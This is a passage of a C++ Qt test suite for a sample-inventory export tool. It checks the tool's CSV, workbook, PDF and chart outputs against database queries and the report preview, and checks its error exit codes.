// zks_export and the exports behind it: files read back with their own readers and checked against a grouped
// query of the database, the batch report against the preview's, the chart's SVG against its PNG.
#include "backends.h"
#include "batch/batchstartup.h"
#include "catalogue/fieldcatalogue.h"
#include "fakes.h"
#include "headlessrun.h"
#include "platform/uiservices.h"
#include "report/rptstorage.h"
#include "reportwindow/reportpreview.h"
#include "reportwindow/statisticsreport.h"
#include "services/env.h"
#include "suite/suite.h"
#include "testroot.h"

#include <QDate>
#include <QDir>
#include <QElapsedTimer>
#include <QImage>
#include <QProcess>
#include <QRegularExpression>
#include <QScopeGuard>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QStandardPaths>
#include <QThread>
#include <QtTest>
#include <QUrl>

#include <fcntl.h>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QScopeGuard>
#include <QSqlError>
#include <QXmlStreamReader>
#include <spawn.h>
#include <sys/mount.h>
#include <sys/resource.h>
#include <sys/wait.h>
#include <zlib.h>

#include <cmath>
#include <csignal>

using namespace zks;

namespace {

// Stands for an empty value in the files. The database holds null or empty text there, so
// isRealValue() keeps this text out of comparisons with a raw query.
const QString Blank = QStringLiteral("------");
const QString Other = QStringLiteral("_Other");
// initTestCase() puts this into ZKS_HOSTNAME, so the zks_export processes work under it. The tests
// also use it to pick this host's rows of temp_11004.
const QString Host = QStringLiteral("export-ws");

struct Ran
{
    int status = -1;
    QString errors;
    QByteArray out;
};

Ran zksExport(const QStringList& arguments)
{
    QProcess process;
    // Qt's note of a missing runtime folder would stand among the lines the program writes.
    static const QTemporaryDir runtime;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    if (!environment.contains(QStringLiteral("XDG_RUNTIME_DIR")))
        environment.insert(QStringLiteral("XDG_RUNTIME_DIR"), runtime.path());
    process.setProcessEnvironment(environment);
    process.start(qEnvironmentVariable("ZKS_BIN_DIR") + QStringLiteral("/zks_export"), arguments);
    Ran ran;
    if (!process.waitForFinished(120000))
        return ran;
    ran.errors = QString::fromLocal8Bit(process.readAllStandardError());
    ran.out = process.readAllStandardOutput();
    ran.status = process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1;
    return ran;
}

// Returns standard output alone. A program that is missing or fails gives empty or partial bytes
// rather than an error, so callers have to check that the content is there before comparing two
// outputs.
QByteArray output(const QString& program, const QStringList& arguments)
{
    QProcess process;
    process.start(program, arguments);
    process.waitForFinished(60000);
    return process.readAllStandardOutput();
}

/// RFC 4180: fields split at commas, quoted fields with doubled quotes and line breaks inside, CRLF between records.
QList<QStringList> parseCsv(const QString& text)
{
    // The scan keeps three levels: the field being built, the record it belongs to and the
    // finished records. For example a,"b,c" followed by CR LF gives one record with the fields a
    // and b,c, because the comma inside the quotes is plain text.
    QList<QStringList> records;
    QStringList record;
    QString field;
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text.at(i);
        if (quoted) {
            // Two quotes inside a quoted field stand for one: "a""b" reads as a"b. This has to be
            // tested before the single quote below, which would end the field, and the extra step
            // skips the second quote of the two.
            if (c == u'"' && i + 1 < text.size() && text.at(i + 1) == u'"') {
                field += c;
                ++i;
            } else if (c == u'"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == u'"') {
            quoted = true;
        } else if (c == u',') {
            record << field;
            field.clear();
        } else if (c == u'\r' && i + 1 < text.size() && text.at(i + 1) == u'\n') {
            // A CR LF outside quotes ends the record. A lone CR or LF falls through to the last
            // branch and stays in the field, so a file with wrong line ends gives fewer records
            // and fails the size checks.
            record << field;
            records << record;
            record.clear();
            field.clear();
            ++i;
        } else {
            field += c;
        }
    }
    // Keeps a last record that has no line break after it. After a closing CR LF both field and
    // record are empty, so no empty record is added.
    if (!field.isEmpty() || !record.isEmpty())
        records << (record << field);
    return records;
}

/// The cells of one sheet of a workbook, by row and column (both from 0), shared strings resolved.
using Sheet = QMap<int, QMap<int, QString>>;

// Reads a little-endian number, the byte order of zip headers, by starting at the highest byte:
// the bytes 34 12 (hex) with width 2 give 0x1234. The width may be at most 4, and the caller makes
// sure that the bytes are there.
quint32 le(const QByteArray& bytes, qsizetype at, int width)
{
    quint32 n = 0;
    for (int i = width - 1; i >= 0; --i)
        n = (n << 8) | quint8(bytes.at(at + i));
    return n;
}

/// One member of a zip archive, found through its central directory and inflated; empty when missing.
QByteArray zipMember(const QString& file, const QString& member)
{
    QFile zip(file);
    if (!zip.open(QIODevice::ReadOnly))
        return {};
    const QByteArray bytes = zip.readAll();
    // The end record of a zip archive stands behind the members, so the search runs from the back.
    // It holds the number of entries and the offset of the central directory, which the loop below
    // starts from.
    const qsizetype end = bytes.lastIndexOf(QByteArrayLiteral("PK\x05\x06"));
    if (end < 0 || end + 22 > bytes.size())
        return {};
    qsizetype at = le(bytes, end + 16, 4);
    // A central entry has 46 fixed bytes followed by its name, extra field and comment. The loop
    // ends at the stated number of entries, or earlier when no further fixed part would fit into
    // the file.
    for (quint32 n = le(bytes, end + 10, 2); n > 0 && at + 46 <= bytes.size(); --n) {
        const quint32 method = le(bytes, at + 10, 2);
        const quint32 packed = le(bytes, at + 20, 4);
        const quint32 size = le(bytes, at + 24, 4);
        const quint32 nameLength = le(bytes, at + 28, 2);
        const quint32 skip = le(bytes, at + 30, 2) + le(bytes, at + 32, 2);
        const quint32 local = le(bytes, at + 42, 4);
        const QByteArray name = bytes.mid(at + 46, nameLength);
        // Moves on before the name is compared, so that the continue below lands on the next
        // entry. An entry with a name of 20 bytes and nothing behind it moves the position by 66.
        at += 46 + nameLength + skip;
        if (name != member.toUtf8())
            continue;
        // The local header in front of the data has its own name and extra lengths, and its extra
        // field may differ in size from the central one. The start of the data is therefore worked
        // out from the local lengths: 30 fixed bytes plus both.
        const qsizetype data = local + 30 + le(bytes, local + 26, 2) + le(bytes, local + 28, 2);
        // Method 0 is a stored member, whose bytes are taken as they are; anything else is handed
        // to inflate below.
        if (method == 0)
            return bytes.mid(data, size);
        QByteArray out(qsizetype(size), Qt::Uninitialized);
        // Zeroed, so that zlib uses its own allocation functions.
        z_stream stream = {};
        stream.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(bytes.constData() + data));
        stream.avail_in = packed;
        stream.next_out = reinterpret_cast<Bytef*>(out.data());
        stream.avail_out = size;
        // Raw deflate, as zip stores it.
        if (inflateInit2(&stream, -MAX_WBITS) != Z_OK)
            return {};
        // The output buffer has the full size named in the directory, so one call with Z_FINISH
        // has to reach the end of the stream. Any other status means cut or damaged data and gives
        // an empty result instead of half a member.
        const int status = inflate(&stream, Z_FINISH);
        inflateEnd(&stream);
        return status == Z_STREAM_END ? out : QByteArray();
    }
    return {};
}

// Column letters as a number from 0, counted in base 26 with A as 1: A gives 0, Z gives 25, and AA
// gives 1 * 26 + 1 - 1 = 26. It expects capital letters; no letters at all give -1.
int columnIndex(QStringView letters)
{
    int n = 0;
    for (const QChar c : letters)
        n = n * 26 + (c.unicode() - 'A' + 1);
    return n - 1;
}

// The number picks the part sheet1.xml, sheet2.xml and so on, not a sheet by its title. A missing
// part reads as empty data, which the XML reader reports as an error through problem. The shared
// strings are different: if they are missing, the list just stays empty, as in a workbook with its
// texts in the cells.
Sheet readSheet(const QString& file, int number, QString* problem)
{
    QStringList shared;
    QXmlStreamReader strings(zipMember(file, QStringLiteral("xl/sharedStrings.xml")));
    // The order counts here: a cell of type s holds an index into this list, so the third text
    // read is index 2.
    while (!strings.atEnd())
        if (strings.readNext() == QXmlStreamReader::StartElement && strings.name() == u"t")
            shared << strings.readElementText();
    Sheet sheet;
    QXmlStreamReader xml(zipMember(file, QStringLiteral("xl/worksheets/sheet%1.xml").arg(number)));
    QString ref;
    QString type;
    while (!xml.atEnd()) {
        if (xml.readNext() != QXmlStreamReader::StartElement)
            continue;
        if (xml.name() == u"c") {
            // Place and type stand on the cell element and the content in a child element, so both
            // are kept until the v or t that follows.
            ref = xml.attributes().value(QLatin1String("r")).toString();
            type = xml.attributes().value(QLatin1String("t")).toString();
        } else if (xml.name() == u"v" || (xml.name() == u"t" && type == u"inlineStr")) {
            // A workbook written row by row holds its texts in the cells, not in the shared strings.
            const QString v = xml.readElementText();
            // Splits a reference into letters and number: B12 has one letter, which gives column 1
            // and row 11, both counted from 0.
            qsizetype digits = 0;
            while (digits < ref.size() && ref.at(digits).isLetter())
                ++digits;
            const int row = ref.mid(digits).toInt() - 1;
            // Cells without content get no entry, so rows and columns of the map can have gaps.
            // Callers read it with value(), where a gap comes back as an empty text and counts as
            // 0.
            sheet[row][columnIndex(QStringView(ref).left(digits))] = type == u"s" ? shared.value(v.toInt()) : v;
        }
    }
    if (xml.hasError() && problem)
        *problem = xml.errorString();
    return sheet;
}

/// In-stock counts of sample_info grouped by two columns, keyed by the shown texts of both.
class GroupedCounts
{
public:
    // Both column arguments are put into the statement as SQL text, in the select list and in the
    // grouping, so they may be column names or the subqueries of nameColumn(). The whole result is
    // read here; the object needs no connection afterwards.
    GroupedCounts(const QString& database, const QString& first, const QString& second)
    {
        // The address of the object makes the name unique among objects alive at the same time,
        // since Qt keeps connections in one table by name.
        const QString name = QStringLiteral("reference-%1").arg(quintptr(this));
        {
            // The inner block ends the life of the database handle and the query before
            // removeDatabase(), which warns and leaves queries unusable while a connection is
            // still in use.
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), name);
            db.setDatabaseName(database);
            db.open();
            QSqlQuery q(db);
            q.exec(QStringLiteral("select %1, %2, count(*) from sample_info where num_state in (2, 11) and "
                                  "num_deleted <> 1 group by %1, %2")
                       .arg(first, second));
            // Adds instead of assigning, because different groups of the query can have the same
            // text: null and an empty string both read as empty. With 3 samples of one and 2 of
            // the other the entry is 5.
            while (q.next())
                m_counts[{q.value(0).toString(), q.value(1).toString()}] += q.value(2).toLongLong();
        }
        QSqlDatabase::removeDatabase(name);
    }

    /// Counts of pairs where both texts are real values, not blanks or codes without a name.
    const QMap<std::pair<QString, QString>, qint64>& counts() const { return m_counts; }

private:
    // Holds each pair the query returned, those with empty texts too. The tests filter with
    // isRealValue() where they need to, and use the empty ones for group totals.
    QMap<std::pair<QString, QString>, qint64> m_counts;
};

// Tells whether a shown text can be looked up directly in the raw query. The blank text and _Other
// are labels of the export, which the database query does not return for such rows.
bool isRealValue(const QString& text)
{
    return text != Blank && text != Other && !text.trimmed().isEmpty();
}

// Turns a code column into a subquery for the name, so that the reference is keyed by the texts
// the export shows. A code without a row in the name table gives null, which GroupedCounts reads
// as an empty text. Other columns already hold their text.
QString nameColumn(const QString& column)
{
    if (column == QLatin1String("num_sampletype"))
        return QStringLiteral("(select chr_typename from sample_type where num_typeid = num_sampletype)");
    if (column == QLatin1String("num_container"))
        return QStringLiteral("(select chr_containername from container_type where num_containerid = num_container)");
    return column;
}

/// zks_export run to its end with its peak memory (the child's own, from wait4), its output thrown away.
struct Peak
{
    int status = -1;
    long kib = 0;
    qint64 ms = 0;
};

Peak zksExportPeak(const QStringList& arguments)
{
    const QByteArray program = QFile::encodeName(qEnvironmentVariable("ZKS_BIN_DIR") + QStringLiteral("/zks_export"));
    QList<QByteArray> texts{program};
    for (const QString& a : arguments)
        texts << a.toLocal8Bit();
    std::vector<char*> argv;
    for (QByteArray& t : texts)
        argv.push_back(t.data());
    argv.push_back(nullptr);
    posix_spawn_file_actions_t actions;
    posix_spawn_file_actions_init(&actions);
    posix_spawn_file_actions_addopen(&actions, 1, "/dev/null", O_WRONLY, 0);
    Peak peak;
    QElapsedTimer clock;
    clock.start();
    pid_t pid = 0;
    if (posix_spawn(&pid, program.constData(), &actions, nullptr, argv.data(), environ) == 0) {
        int status = 0;
        rusage usage{};
        if (wait4(pid, &status, 0, &usage) == pid && WIFEXITED(status)) {
            peak.status = WEXITSTATUS(status);
            peak.kib = usage.ru_maxrss;
        }
    }
    posix_spawn_file_actions_destroy(&actions);
    peak.ms = clock.elapsed();
    return peak;
}

/// The order people read positions and codes in, written here apart from the program's: digit runs by their
/// number, other characters case-folded one by one; a digit before any other character.
bool readsBefore(const QString& a, const QString& b)
{
    const auto tokens = [](const QString& text) {
        QList<std::pair<bool, QString>> out; // (a number, its digits without leading zeros, or the character)
        for (qsizetype i = 0; i < text.size();) {
            if (text.at(i).isDigit() && text.at(i).unicode() < 128) {
                qsizetype j = i;
                while (j < text.size() && text.at(j).isDigit() && text.at(j).unicode() < 128)
                    ++j;
                QString digits = text.mid(i, j - i);
                while (digits.size() > 1 && digits.startsWith(u'0'))
                    digits.remove(0, 1);
                out << std::pair{true, digits};
                i = j;
            } else {
                out << std::pair{false, QString(text.at(i).toCaseFolded())};
                ++i;
            }
        }
        return out;
    };
    const auto ta = tokens(a);
    const auto tb = tokens(b);
    for (qsizetype i = 0; i < std::min(ta.size(), tb.size()); ++i) {
        const auto& [na, va] = ta.at(i);
        const auto& [nb, vb] = tb.at(i);
        if (na && nb && va.size() != vb.size())
            return va.size() < vb.size();
        if (na != nb)
            return na;
        if (va != vb)
            return va < vb;
    }
    return ta.size() < tb.size();
}

/// What breaks walking order in rows of (freezer, position, place in the box, code): a freezer that comes in two
/// runs, freezers or a freezer's rows out of the order people read them in; "" for none.
QString walkingOrderProblem(const QList<QStringList>& rows)
{
    QStringList freezers;
    for (qsizetype r = 0; r < rows.size(); ++r) {
        const QStringList& row = rows.at(r);
        if (r == 0 || rows.at(r - 1).value(0) != row.value(0)) {
            if (freezers.contains(row.value(0)))
                return row.value(0) + QStringLiteral(" comes twice");
            if (!freezers.isEmpty() && !readsBefore(freezers.last(), row.value(0)))
                return row.value(0) + QStringLiteral(" after ") + freezers.last();
            freezers << row.value(0);
            continue;
        }
        const QStringList& before = rows.at(r - 1);
        for (qsizetype k = 1; k < 4; ++k) {
            if (readsBefore(row.value(k), before.value(k)))
                return QStringLiteral("row %1: %2 after %3").arg(r).arg(row.join(u','), before.join(u','));
            if (readsBefore(before.value(k), row.value(k)))
                break;
        }
    }
    return {};
}

} // namespace

class TestExport : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase()
    {
        // Set before the root is built and any process is started, because the children take their
        // environment from this process.
        qputenv("ZKS_HOSTNAME", Host.toUtf8());
        m_root = std::make_unique<test::TestRoot>();
        QVERIFY2(m_root->isValid(), qPrintable(m_root->error()));
        m_out = std::make_unique<QTemporaryDir>();
    }

    void filesHoldTheCountsOfAGroupedQuery_data()
    {
        QTest::addColumn<QString>("pair");
        QTest::addColumn<QString>("firstColumn");
        QTest::addColumn<QString>("secondColumn");
        QTest::addColumn<bool>("withBlanks");
        QTest::addColumn<bool>("verify");
        QTest::addColumn<QString>("kind"); // the 2D line, by its code or by its name
        QTest::newRow("coded x coded") << QStringLiteral("样品类型,容器") << QStringLiteral("num_sampletype")
                                       << QStringLiteral("num_container") << false << false << QStringLiteral("3");
        QTest::newRow("text x text") << QStringLiteral("科室,疾病") << QStringLiteral("chr_department")
                                     << QStringLiteral("chr_disease") << true << false << QStringLiteral("line2d");
        // The run's own check, asked for, agrees and lets the files be written.
        QTest::newRow("text x text, verified")
            << QStringLiteral("科室,疾病") << QStringLiteral("chr_department") << QStringLiteral("chr_disease") << true
            << true << QStringLiteral("Line2D");
    }

    void filesHoldTheCountsOfAGroupedQuery()
    {
        QFETCH(QString, pair);
        QFETCH(QString, firstColumn);
        QFETCH(QString, secondColumn);
        QFETCH(bool, withBlanks);
        QFETCH(bool, verify);
        QFETCH(QString, kind);
        const QString csv = m_out->filePath(
            QStringLiteral("%1.csv").arg(QString::fromUtf8(QTest::currentDataTag()).replace(u' ', u'-')));
        const QString xlsx = m_out->filePath(
            QStringLiteral("%1.xlsx").arg(QString::fromUtf8(QTest::currentDataTag()).replace(u' ', u'-')));
        QStringList arguments = {QStringLiteral("--pair"), pair, QStringLiteral("--csv"),  csv,
                                 QStringLiteral("--xlsx"), xlsx, QStringLiteral("--kind"), kind};
        if (verify)
            arguments << QStringLiteral("--verify");
        const Ran ran = zksExport(arguments);
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));

        QFile file(csv);
        QVERIFY(file.open(QIODevice::ReadOnly));
        const QByteArray bytes = file.readAll();
        QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
        const QList<QStringList> records = parseCsv(QString::fromUtf8(bytes.mid(3)));
        QVERIFY(records.size() > 2);
        QCOMPARE(records.first(),
                 (QStringList{pair.section(u',', 0, 0), pair.section(u',', 1, 1), QStringLiteral("数量"),
                              QStringLiteral("组合计"), QStringLiteral("组内占比"), QStringLiteral("总数占比")}));

        // Every count of two real values is the grouped query's; every pair the query finds is there.
        const GroupedCounts reference(m_root->file(QStringLiteral("data/zksamples.db")), nameColumn(firstColumn),
                                      nameColumn(secondColumn));
        QMap<QString, qint64> groupTotals;
        QSet<std::pair<QString, QString>> seen;
        bool blanks = false;
        for (const QStringList& r : records.mid(1)) {
            QCOMPARE(r.size(), 6);
            groupTotals[r.at(0)] = r.at(3).toLongLong();
            seen.insert({r.at(0), r.at(1)});
            blanks = blanks || r.at(0) == Blank || r.at(1) == Blank;
            if (isRealValue(r.at(0)) && isRealValue(r.at(1)))
                QVERIFY2(reference.counts().value({r.at(0), r.at(1)}) == r.at(2).toLongLong(),
                         qPrintable(r.join(u'|')));
        }
        QCOMPARE(blanks, withBlanks);
        for (auto it = reference.counts().cbegin(); it != reference.counts().cend(); ++it)
            if (isRealValue(it.key().first) && isRealValue(it.key().second) && it.value() > 0)
                QVERIFY2(seen.contains(it.key()), qPrintable(it.key().first + u'|' + it.key().second));
        // A group's total is all its samples in stock, also those without a second-level value.
        QMap<QString, qint64> inStock;
        for (auto it = reference.counts().cbegin(); it != reference.counts().cend(); ++it)
            inStock[it.key().first] += it.value();
        qint64 grand = 0;
        for (auto it = groupTotals.cbegin(); it != groupTotals.cend(); ++it) {
            grand += it.value();
            if (isRealValue(it.key()))
                QVERIFY2(it.value() == inStock.value(it.key()), qPrintable(it.key()));
        }
        // The shares are the report's, as fractions that read back exactly.
        const QMap<std::pair<QString, QString>, double> rates = reportRates();
        for (const QStringList& r : records.mid(1)) {
            const qint64 count = r.at(2).toLongLong();
            const qint64 total = groupTotals.value(r.at(0));
            QCOMPARE(r.at(3).toLongLong(), total);
            QCOMPARE(r.at(4).toDouble(), total ? double(count) / double(total) : 0.0);
            QVERIFY2(qAbs(r.at(4).toDouble() - rates.value({r.at(0), r.at(1)}, -1)) < 1e-6, qPrintable(r.join(u'|')));
            QCOMPARE(r.at(5).toDouble(), double(count) / double(grand));
        }

        // The workbook's flat sheet is the same table, with numbers as numbers.
        QString problem;
        const Sheet flat = readSheet(xlsx, 1, &problem);
        QVERIFY2(problem.isEmpty(), qPrintable(problem));
        QCOMPARE(flat.size(), records.size());
        for (int row = 0; row < records.size(); ++row)
            for (int col = 0; col < 6; ++col) {
                const QString want = records.at(row).at(col);
                const QString got = flat.value(row).value(col);
                if (row > 0 && col >= 2)
                    QVERIFY2(qFuzzyCompare(1.0 + got.toDouble(), 1.0 + want.toDouble()),
                             qPrintable(QStringLiteral("%1,%2: %3 %4").arg(row).arg(col).arg(got, want)));
                else
                    QCOMPARE(got, want);
            }
        const QByteArray flatXml = zipMember(xlsx, QStringLiteral("xl/worksheets/sheet1.xml"));
        QVERIFY(flatXml.contains("state=\"frozen\""));
        QVERIFY(flatXml.contains("<autoFilter ref=\"A1:F"));
        QVERIFY(flatXml.contains("<col "));
        QVERIFY(zipMember(xlsx, QStringLiteral("xl/styles.xml")).contains("%"));

        // The cross table: a row per group, a column per value, totals of rows, columns and all.
        const Sheet cross = readSheet(xlsx, 2, &problem);
        QVERIFY2(problem.isEmpty(), qPrintable(problem));
        const QMap<int, QString> heads = cross.value(0);
        const int totalCol = heads.lastKey();
        QMap<QString, qint64> valueSums;
        for (const QStringList& r : records.mid(1))
            valueSums[r.at(1)] += r.at(2).toLongLong();
        int groups = 0;
        for (auto row = cross.cbegin(); row != cross.cend(); ++row) {
            if (row.key() == 0 || row.value().value(0).isEmpty())
                continue;
            const QString group = row.value().value(0);
            const bool totalRow = row.key() == cross.lastKey();
            groups += totalRow ? 0 : 1;
            for (int col = 1; col < totalCol; ++col) {
                const qint64 n = row.value().value(col).toLongLong();
                const QString value = heads.value(col);
                if (totalRow)
                    QCOMPARE(n, valueSums.value(value));
                else if (isRealValue(group) && isRealValue(value))
                    QCOMPARE(n, reference.counts().value({group, value}));
            }
            QCOMPARE(row.value().value(totalCol).toLongLong(), totalRow ? grand : groupTotals.value(group));
        }
        QCOMPARE(groups, groupTotals.size());
        // A native line chart, as the kind asked for, drawing the cross table.
        const QByteArray chart = zipMember(xlsx, QStringLiteral("xl/charts/chart1.xml"));
        QVERIFY(chart.contains("<c:lineChart>"));
        QCOMPARE(chart.count("<c:ser>"), qsizetype(heads.size() - 2));
    }

    // Exports the same pair twice, by zks_export and through a preview opened in this process, and
    // compares page count and extracted text. The files are not compared byte for byte.
    void thePdfIsThePreviewsExport()
    {
        // pdfinfo and pdffonts, which are needed further down, come from the same package as the
        // program looked up here.
        if (QStandardPaths::findExecutable(QStringLiteral("pdftotext")).isEmpty())
            ZKS_SKIP_OR_FAIL("poppler-utils are not installed");
        const QString batch = m_out->filePath(QStringLiteral("batch.pdf"));
        const Ran ran =
            zksExport({QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), QStringLiteral("--pdf"), batch});
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));

        // The preview on the rows the batch run left, exported through its Export command.
        Suite suite(m_root->path());
        // The same host as in the batch run, set before start-up, so that both reports are drawn
        // from rows under one host name.
        suite.libs().environment().hostName = Host;
        QVERIFY(batch::startUp(suite, -1).ok());
        const headless::RunOutcome outcome =
            headless::runStatistics(suite, QStringLiteral("样品类型"), QStringLiteral("容器"));
        // The preview takes its grand total from this outcome, so a failed run has to stop the
        // test before the inputs are filled.
        QVERIFY(outcome.ok());
        test::FakeUiServices fakes(m_out->path());
        UiServices services = fakes.services();
        const QString shown = m_out->filePath(QStringLiteral("preview.pdf"));
        // The answer has to be waiting before the preview opens, since the export inside the
        // callback takes its file name from the fake file dialog.
        fakes.fileDialog.answers << shown;
        ReportInputs inputs;
        inputs.hostName = suite.env().HostName();
        inputs.grandTotal = outcome.grandTotal;
        inputs.firstShowName = QStringLiteral("样品类型");
        inputs.secondShowName = QStringLiteral("容器");
        QString written;
        // The callback is where the test gets hold of the preview, and it runs the export from
        // there. It leaves the resulting file name in written, which is compared after the suite
        // has been shut down.
        showStatisticsReport(suite.libs(), suite.dataEnvironment(), inputs, services, nullptr,
                             [&](ReportPreview& preview) { written = preview.exportFile(); });
        batch::shutDown(suite);
        QCOMPARE(written, shown);

        const auto pages = [](const QString& pdf) {
            // When pdfinfo fails there is no match, and the empty capture converts to 0. The check
            // for more than 0 pages below keeps two failures from counting as equal.
            const QString info = QString::fromUtf8(output(QStringLiteral("pdfinfo"), {pdf}));
            return QRegularExpression(QStringLiteral("Pages:\\s+(\\d+)")).match(info).captured(1).toInt();
        };
        QVERIFY(pages(batch) > 0);
        QCOMPARE(pages(batch), pages(shown));
        const QByteArray text = output(QStringLiteral("pdftotext"), {batch, QStringLiteral("-")});
        // A known value has to be in the text first; otherwise two empty extractions would pass
        // the comparison that follows.
        QVERIFY(text.contains("血清"));
        QCOMPARE(text, output(QStringLiteral("pdftotext"), {shown, QStringLiteral("-")}));
        const QString fonts = QString::fromUtf8(output(QStringLiteral("pdffonts"), {batch}));
        // Looks for a font line that has one of these name parts and, in a later column, the word
        // yes.
        QVERIFY2(fonts.contains(QRegularExpression(QStringLiteral("(UMing|Ming|Hei|CJK)\\S*\\s.*\\byes\\b"))),
                 qPrintable(fonts));
    }

    // --order count puts the report's groups largest first, as a GROUP BY of this test orders them.
    void thePdfKeepsTheCountOrder()
    {
        if (QStandardPaths::findExecutable(QStringLiteral("pdftotext")).isEmpty())
            ZKS_SKIP_OR_FAIL("poppler-utils are not installed");
        const QString pdf = m_out->filePath(QStringLiteral("by-count.pdf"));
        const Ran ran = zksExport({QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), QStringLiteral("--order"),
                                   QStringLiteral("count"), QStringLiteral("--pdf"), pdf});
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));

        const QString connection = QStringLiteral("pdf-order");
        QStringList expected;
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), connection);
            db.setDatabaseName(m_root->file(QStringLiteral("data/zksamples.db")));
            QVERIFY(db.open());
            QSqlQuery q(db);
            QVERIFY(q.exec(QStringLiteral(
                "select t.chr_typename from sample_info s join sample_type t on s.num_sampletype = t.num_typeid "
                "where s.num_state in (2, 11) and s.num_deleted <> 1 group by t.chr_typename "
                "order by count(*) desc, t.chr_typename")));
            while (q.next())
                expected << q.value(0).toString();
        }
        QSqlDatabase::removeDatabase(connection);
        QVERIFY(expected.size() > 2);

        const QString text = QString::fromUtf8(output(QStringLiteral("pdftotext"), {pdf, QStringLiteral("-")}));
        QStringList shown = expected;
        std::sort(shown.begin(), shown.end(),
                  [&](const QString& a, const QString& b) { return text.indexOf(a) < text.indexOf(b); });
        QVERIFY(text.indexOf(expected.last()) >= 0);
        QCOMPARE(shown, expected);
    }

    void theSvgDrawsTheSeriesOfThePng()
    {
        const QString svg = m_out->filePath(QStringLiteral("chart.svg"));
        const QString png = m_out->filePath(QStringLiteral("chart.png"));
        for (const QString& file : {svg, png}) {
            const Ran ran =
                zksExport({QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), QStringLiteral("--chart"), file,
                           QStringLiteral("--size"), QStringLiteral("800x500")});
            QVERIFY2(ran.status == 0, qPrintable(ran.errors));
        }
        const QImage picture(png);
        QCOMPARE(picture.size(), QSize(800, 500));

        QFile file(svg);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QXmlStreamReader xml(&file);
        QString texts; // text runs in drawing order: a label may come in runs of different fonts
        QSet<QRgb> fills;
        while (!xml.atEnd()) {
            if (xml.readNext() != QXmlStreamReader::StartElement)
                continue;
            const QColor fill(xml.attributes().value(QLatin1String("fill")).toString());
            if (fill.isValid() && fill.hsvSaturation() > 100)
                fills.insert(fill.rgb());
            if (xml.name() == u"text")
                texts += xml.readElementText();
        }
        QVERIFY2(!xml.hasError(), qPrintable(xml.errorString()));
        // The series: every container named in the legend, in its own colour, and the PNG paints each colour.
        const GroupedCounts reference(m_root->file(QStringLiteral("data/zksamples.db")),
                                      nameColumn(QStringLiteral("num_sampletype")),
                                      nameColumn(QStringLiteral("num_container")));
        QSet<QString> containers;
        for (auto it = reference.counts().cbegin(); it != reference.counts().cend(); ++it)
            if (isRealValue(it.key().second))
                containers.insert(it.key().second);
        for (const QString& container : containers)
            QVERIFY2(texts.contains(container), qPrintable(container));
        QVERIFY(fills.size() >= containers.size());
        QSet<QRgb> painted;
        for (int y = 0; y < picture.height(); ++y)
            for (int x = 0; x < picture.width(); ++x)
                painted.insert(picture.pixel(x, y) | 0xFF000000u);
        for (const QRgb colour : fills)
            QVERIFY2(painted.contains(colour), qPrintable(QColor(colour).name()));
    }

    void failuresSayWhatAndExitWithTheirStatus_data()
    {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<bool>("brokenRoot");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("says");
        const QString csv = QStringLiteral("--csv");
        QTest::newRow("no suite root") << QStringList{QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), csv,
                                                      QStringLiteral("/tmp/x.csv")}
                                       << true << 2 << QStringLiteral("suite root");
        QTest::newRow("unknown field") << QStringList{QStringLiteral("--pair"), QStringLiteral("无此字段,容器"), csv,
                                                      QStringLiteral("/tmp/x.csv")}
                                       << false << 3 << QStringLiteral("无此字段");
        QTest::newRow("unknown value") << QStringList{QStringLiteral("--pair"),
                                                      QStringLiteral("样品类型,容器"),
                                                      QStringLiteral("--values"),
                                                      QStringLiteral("血清,无此值"),
                                                      csv,
                                                      QStringLiteral("/tmp/x.csv")}
                                       << false << 3 << QStringLiteral("无此值");
        QTest::newRow("folder missing") << QStringList{QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), csv,
                                                       QStringLiteral("/nonexistent/x.csv")}
                                        << false << 4 << QStringLiteral("/nonexistent/x.csv");
        const QStringList pair{QStringLiteral("--pair"), QStringLiteral("样品类型,容器")};
        QTest::newRow("unknown option") << pair +
                                               QStringList{QStringLiteral("--bogus"), csv, QStringLiteral("/tmp/x.csv")}
                                        << false << 64 << QStringLiteral("see --help");
        QTest::newRow("missing value") << pair + QStringList{csv} << false << 64 << QStringLiteral("see --help");
        QTest::newRow("extra argument") << pair + QStringList{csv, QStringLiteral("/tmp/x.csv"), QStringLiteral("more")}
                                        << false << 64 << QStringLiteral("more");
        QTest::newRow("reversed date range")
            << pair + QStringList{QStringLiteral("--date"), QStringLiteral("登记日期=2024-12-31..2024-01-01"), csv,
                                  QStringLiteral("/tmp/x.csv")}
            << false << 64 << QStringLiteral("ends before it starts");
        QTest::newRow("picture too large")
            << pair + QStringList{QStringLiteral("--chart"), QStringLiteral("/tmp/x.png"), QStringLiteral("--size"),
                                  QStringLiteral("99999x99999")}
            << false << 64 << QStringLiteral("--size");
        QTest::newRow("unknown chart kind")
            << pair + QStringList{QStringLiteral("--chart"), QStringLiteral("/tmp/x.png"), QStringLiteral("--kind"),
                                  QStringLiteral("bar")}
            << false << 64 << QStringLiteral("--kind");
        QTest::newRow("no picture format")
            << pair + QStringList{QStringLiteral("--chart"), QStringLiteral("/tmp/x.gif")} << false << 64
            << QStringLiteral("*.png, *.svg");
        // Standard output takes one output, and only one that is written as it is made.
        QTest::newRow("two outputs to standard output")
            << pair + QStringList{csv, QStringLiteral("-"), QStringLiteral("--chart"), QStringLiteral("-")} << false
            << 64 << QStringLiteral("--csv and --chart go to standard output");
